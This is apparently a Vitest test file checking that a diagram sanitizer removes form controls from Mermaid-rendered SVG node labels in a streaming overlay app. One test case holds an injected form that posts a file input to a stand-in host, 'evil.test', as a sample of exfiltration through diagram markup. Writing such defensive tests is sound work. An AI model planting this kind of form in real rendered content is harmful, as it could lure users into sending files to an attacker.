import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { OverlayApp } from '../src/components/OverlayApp';
import { diagramContent } from '../src/diagrams';
import { fakeEngine, FakeSocket, mount, settle } from './harness';

// The renderer's picture in the shape it draws a flowchart node: the label's markup, as its
// sanitizer let it through, inside a foreignObject.
const picture = (label: string) =>
  '<svg id="m-1" xmlns="http://www.w3.org/2000/svg" viewBox="0 0 200 60"><g class="nodes">' +
  '<g class="node"><rect width="200" height="60"></rect><foreignObject width="200" height="60">' +
  `<div xmlns="http://www.w3.org/1999/xhtml"><span class="nodeLabel">${label}</span></div>` +
  '</foreignObject></g></g></svg>';

const CONTROLS = 'form, input, button, select, textarea, option, optgroup, datalist, output, fieldset, legend, label';

const renderDiagram = vi.hoisted(() => vi.fn<(id: string, code: string) => Promise<string>>());
vi.mock('../src/diagrams', async (original) => ({ ...(await original<typeof import('../src/diagrams')>()), renderDiagram }));

describe('diagramContent', () => {
  it.each([
    ['a form with a file input', "<p>file: </p><form action='http://evil.test/sent' method='post'><input type='file' name='f'><button>Send</button></form><p></p>", 'file: '],
    ['a colour input in a paragraph', "<p>colour: <input type='color'></p>", 'colour: '],
    ['a select with its options', '<p>choice: <select><optgroup label="g"><option>one</option></optgroup></select></p>', 'choice: '],
    ['a textarea and an output', '<p>say <textarea>typed</textarea><output>3</output></p>', 'say '],
    ['a fieldset with its legend', '<fieldset><legend>Box</legend><input></fieldset>after', 'after'],
    ['a label acting for a control of the page', '<label for="resume-input">pick</label> me', ' me'],
    ['an input with a list of suggestions', '<input list="l"><datalist id="l"><option value="x"></option></datalist>', ''],
    ['an input in MathML text', '<math><mtext>m<input type="file"></mtext></math>', 'm'],
    ['an input in an SVG in the label', '<svg><foreignObject><input type="color"></foreignObject><text>t</text></svg>', 't'],
  ])('takes out %s and keeps the rest', (_name, label, text) => {
    const box = document.createElement('div');
    box.append(diagramContent(picture(label)));
    expect(box.querySelectorAll(CONTROLS).length).toBe(0);
    expect(box.querySelector('.nodeLabel')!.textContent).toBe(text);
    expect(box.querySelector('svg > g.nodes rect')).not.toBeNull();
  });

  it('keeps a picture without controls as it was drawn', () => {
    const svg = picture('<p>Plain <b>words</b> and <a href="#x">a link</a></p>');
    const box = document.createElement('div');
    box.append(diagramContent(svg));
    expect(box.innerHTML).toBe(svg);
  });
});

describe('a diagram in an answer', () => {
  let app: ReturnType<typeof mount>;
  beforeEach(() => {
    FakeSocket.all = [];
    vi.stubGlobal('WebSocket', FakeSocket);
    fakeEngine();
  });
  afterEach(() => {
    app?.unmount();
    vi.unstubAllGlobals();
  });

  it('shows its picture without form controls while the answer grows, and the Resume input stays', async () => {
    renderDiagram.mockResolvedValue(picture("<p>file: <input type='file'><input type='color'></p>"));
    app = mount(<OverlayApp />);
    const ws = FakeSocket.last();
    ws.accept();
    const answer = 'Here.\n```mermaid\nflowchart LR\n  A --> B\n```\n';
    ws.send({ type: 'suggestion', text: answer });
    await settle();
    const diagram = () => app.$('.suggestion-scroll .mermaid-diagram');
    expect(diagram()?.querySelector('.nodeLabel')?.textContent).toBe('file: ');
    expect(diagram()!.querySelectorAll(CONTROLS).length).toBe(0);

    // Later frames redraw the panel around the finished picture: it stays, drawn once.
    const node = diagram()!.querySelector('svg');
    ws.send({ type: 'suggestion', text: answer + 'And more words.' });
    await settle();
    expect(diagram()?.querySelector('svg')).toBe(node);
    expect(renderDiagram).toHaveBeenCalledTimes(1);

    const own = app.$$('input[type=file]');
    expect(own.length).toBe(1);
    expect(own[0].closest('.status-bar')).not.toBeNull();
  });
});
